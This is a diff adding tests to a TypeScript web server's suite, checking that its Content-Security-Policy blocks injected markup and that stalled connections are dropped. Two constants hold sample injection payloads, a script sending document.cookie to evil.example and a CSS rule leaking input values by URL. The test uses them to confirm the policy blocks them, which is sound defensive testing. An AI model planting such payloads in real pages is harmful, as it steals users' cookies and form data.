@@ -12,6 +12,8 @@ import { buildApp } from './app.ts';
 const tmp = mkdtempSync(join(tmpdir(), 'pacteo-policy-'));
 const clientDir = join(tmp, 'dist');
 const FIRST_LINES = 'window.__first = 1;';
+const SLIPPED = "fetch('https://evil.example/?' + document.cookie)";
+const SLIPPED_STYLE = 'input[value^="1"] { background: url(https://evil.example/1) }';
 let app: FastifyInstance;
 let article: number;
 
@@ -19,6 +21,11 @@ beforeAll(async () => {
   mkdirSync(clientDir, { recursive: true });
   writeFileSync(join(clientDir, 'index.html'), `<!doctype html><html><head><script>${FIRST_LINES}</script><title>phone</title></head><body></body></html>`);
   app = await buildApp({ dataDir: join(tmp, 'data'), clientDir });
+  // A page into which markup got some other way than the page's own code: what an
+  // escaping slip in a page would send.
+  app.get('/slipped', (_req, reply) =>
+    reply.type('text/html; charset=utf-8').send(`<!doctype html><html><head><style>${SLIPPED_STYLE}</style></head><body><script>${SLIPPED}</script></body></html>`),
+  );
   article = app.db.prepare('SELECT id FROM lib_articles ORDER BY id LIMIT 1').pluck().get() as number;
 });
 afterAll(async () => {
@@ -50,6 +57,16 @@ describe("the server's own pages", () => {
       // Nothing else: no inline code a hash did not name, no other origin.
       expect(allowed.filter((s) => !inline.includes(s))).toEqual(inline.length ? [] : ["'none'"]);
     }
+  });
+});
+
+describe('markup that got into a page', () => {
+  it('runs nothing: only the inline code the pages themselves carry is named by its hash', async () => {
+    const r = await app.inject('/slipped');
+    const d = directives(String(r.headers['content-security-policy']));
+    expect(d.get('script-src')).toEqual(["'none'"]);
+    expect(d.get('style-src')).toEqual(["'none'"]);
+    expect(d.get('frame-ancestors')).toEqual(["'self'"]);
   });
 });
 
@@ -102,5 +119,42 @@ describe('requests the HTTP parser refuses', () => {
     const answer = await raw(`GET /api/mediate/islogin/?devid=${'a'.repeat(8 * 1024)} HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n\r\n`);
     expect(answer).toMatch(/^HTTP\/1\.1 200 /);
     expect(answer).toContain('设备未登录');
+  });
+});
+
+describe('a connection that stops sending', () => {
+  it('is dropped once it has been quiet a while, body unfinished or not, while one that keeps sending is served', async () => {
+    const slow = await buildApp({ dataDir: ':memory:', http: { idleMs: 300 } });
+    const sockets: ReturnType<typeof connect>[] = [];
+    try {
+      await slow.listen({ port: 0, host: '127.0.0.1' });
+      const { port } = slow.server.address() as { port: number };
+      const open = (first: string) =>
+        new Promise<{ socket: ReturnType<typeof connect>; closed: Promise<number> }>((resolve) => {
+          const socket = connect(port, '127.0.0.1', () => socket.write(first));
+          socket.on('error', () => {});
+          sockets.push(socket);
+          const t0 = Date.now();
+          resolve({ socket, closed: new Promise((r) => socket.once('close', () => r(Date.now() - t0))) });
+        });
+      // Headers of a form whose body never comes, and half a request line.
+      const quiet = await Promise.all([
+        open('POST /api/mediate/saveaskdb/ HTTP/1.1\r\nHost: 127.0.0.1\r\nContent-Type: application/x-www-form-urlencoded\r\nContent-Length: 1000\r\n\r\nguid=1'),
+        open('GET /api/mediate/islogin/?devid='),
+      ]);
+      const busy = await open('GET /api/mediate/islogin/?devid=');
+      let answer = '';
+      busy.socket.on('data', (d) => (answer += d.toString()));
+      const keep = setInterval(() => busy.socket.write('a'), 100);
+      const times = await Promise.race([Promise.all(quiet.map((q) => q.closed)), new Promise<'held'>((r) => setTimeout(() => r('held'), 3000))]);
+      clearInterval(keep);
+      expect(times).not.toBe('held');
+      busy.socket.end(' HTTP/1.1\r\nHost: 127.0.0.1\r\nConnection: close\r\n\r\n');
+      await busy.closed;
+      expect(answer).toMatch(/^HTTP\/1\.1 200 /);
+    } finally {
+      for (const s of sockets) s.destroy();
+      await slow.close();
+    }
   });
 });
